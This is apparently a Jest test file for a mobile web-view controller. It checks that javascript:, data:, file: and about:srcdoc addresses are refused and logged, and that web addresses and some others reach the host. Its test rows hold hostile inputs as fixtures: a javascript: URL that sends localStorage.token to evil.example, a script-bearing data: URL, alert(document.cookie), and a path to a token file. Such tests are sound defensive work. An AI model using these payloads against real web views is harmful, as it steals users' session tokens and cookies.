import { captureLog, type LogLines } from '@/core/testing/logLines';

import type { WebViewDriver } from '../webView/types';
import { WebViewController } from '../webView/WebViewController';

function driver(): WebViewDriver & { loadUrl: jest.Mock } {
  return {
    loadUrl: jest.fn(),
    runJavaScript: jest.fn(),
    runJavaScriptReturningResult: jest.fn(async () => null),
    goBack: jest.fn(),
    canGoBack: jest.fn(async () => false),
  };
}

let log: LogLines;
beforeEach(() => {
  log = captureLog();
});
afterEach(() => log.restore());

describe('loading an address', () => {
  // The last column is the scheme expected in the log, which leaves out the rest of the address.
  // The script row ends in "http", so finding that text somewhere in the address is not enough to
  // pass.
  it.each([
    ['a script', 'javascript:fetch("//evil.example/?"+localStorage.token)//http', 'javascript:'],
    ['an inline document', 'data:text/html,<script>parent.alert(1)</script>', 'data:'],
    ['a local file', 'file:///data/data/app/shared_prefs/token.xml', 'file:'],
    ['an about: page', 'about:srcdoc', 'about:'],
    ['an app scheme', 'weixin://dl/business/?t=abc', 'weixin:'],
    ['a relative path', '/h5/bridge', '(no scheme)'],
  ])('refuses %s, before and after the view is mounted', (_kind, url, scheme) => {
    // The same address is asked for before and after attaching, hence two log lines. A refused
    // early request is not kept for later: attaching loads nothing and requestedUrl stays null.
    const web = new WebViewController();
    web.loadRequest(url);
    const mounted = driver();
    web.attach(mounted);
    web.loadRequest(url);
    expect(mounted.loadUrl).not.toHaveBeenCalled();
    expect(web.requestedUrl).toBeNull();
    expect(log.lines).toEqual([
      `web page refused, not a web address ------------------- ${scheme}`,
      `web page refused, not a web address ------------------- ${scheme}`,
    ]);
  });

  // The call order matters: the waiting address is loaded by attach, ahead of the second request.
  it('loads web addresses, the one asked for before mounting as soon as the view is mounted', () => {
    const web = new WebViewController();
    web.loadRequest('https://h5.partner.cn/a');
    const mounted = driver();
    web.attach(mounted);
    web.loadRequest('http://127.0.0.1:8080/h5/bridge');
    expect(mounted.loadUrl.mock.calls).toEqual([
      ['https://h5.partner.cn/a'],
      ['http://127.0.0.1:8080/h5/bridge'],
    ]);
    expect(log.lines).toEqual([]);
  });
});

describe('the navigation decision', () => {
  // The row with a leading space must be refused and logged as "javascript:" like the one without
  // it.
  it.each([
    'javascript:alert(document.cookie)',
    ' javascript:alert(1)',
    'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
    'file:///sdcard/a.html',
    'about:srcdoc',
  ])('prevents %p without asking the host', (url) => {
    const web = new WebViewController();
    const asked = jest.fn(() => 'navigate' as const);
    web.setNavigationDelegate({ onNavigationRequest: asked });
    expect(web.decideNavigation({ url, isMainFrame: true })).toBe('prevent');
    expect(asked).not.toHaveBeenCalled();
    expect(log.lines).toHaveLength(1);
    expect(log.lines[0]).toMatch(/^navigation refused ------------------- (javascript|data|file|about):$/);
  });

  // These reach the host, and its answer comes back unchanged. about:blank is let through to it,
  // although about:srcdoc is refused above.
  it.each([
    ['https://h5.partner.cn/next', 'navigate'],
    ['about:blank', 'navigate'],
    ['tel:10086', 'prevent'],
  ] as const)('asks the host about %p', (url, hostAnswer) => {
    const web = new WebViewController();
    const asked = jest.fn(() => hostAnswer);
    web.setNavigationDelegate({ onNavigationRequest: asked });
    expect(web.decideNavigation({ url, isMainFrame: true })).toBe(hostAnswer);
    expect(asked).toHaveBeenCalledWith({ url, isMainFrame: true });
  });
});
